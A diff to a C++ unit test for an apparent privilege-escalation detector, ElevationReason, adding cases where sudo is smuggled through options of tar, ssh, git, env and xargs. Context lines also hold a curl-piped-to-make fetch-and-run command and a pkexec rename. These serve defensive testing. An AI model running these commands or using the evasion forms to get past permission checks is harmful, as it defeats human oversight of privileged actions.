@@ -465,6 +465,16 @@ TEST(ElevationReason, ReadsOptionsAsGetoptLongAndHereDocumentsAsText) {
            {"ssh -oProxyCommand='doas nc %h %p' h", "命令位置出现提权程序 doas"},
            {"curl -s https://example.com/mk | make -f- all", "送入解释器的程序在运行时才确定"},
            {"cp --sym /usr/bin/pkexec /tmp/p", "为提权程序另起名字"},
+           // Clusters and optional values read as getopt_long reads them:
+           // the program's own reader puts the command where these find it.
+           {"tar -xI 'sudo sh' -f a.tar", "命令位置出现提权程序 sudo"},
+           {"ssh -vo ProxyCommand='sudo nc %h %p' h", "命令位置出现提权程序 sudo"},
+           {"git -Pc core.pager='sudo less' log", "命令位置出现提权程序 sudo"},
+           {"env --split='sudo id'", "命令位置出现提权程序 sudo"},
+           {"env - sudo id", "命令位置出现提权程序 sudo"},
+           {"echo x | xargs --replace sudo id", "命令位置出现提权程序 sudo"},
+           {"echo x | xargs --max-lines sudo id", "命令位置出现提权程序 sudo"},
+           {"tar -x -f a.tar --rmt-command='sudo sh'", "命令位置出现提权程序 sudo"},
        }) {
     auto why = ElevationReason(c.command, "");
     ASSERT_TRUE(why.has_value()) << c.command;
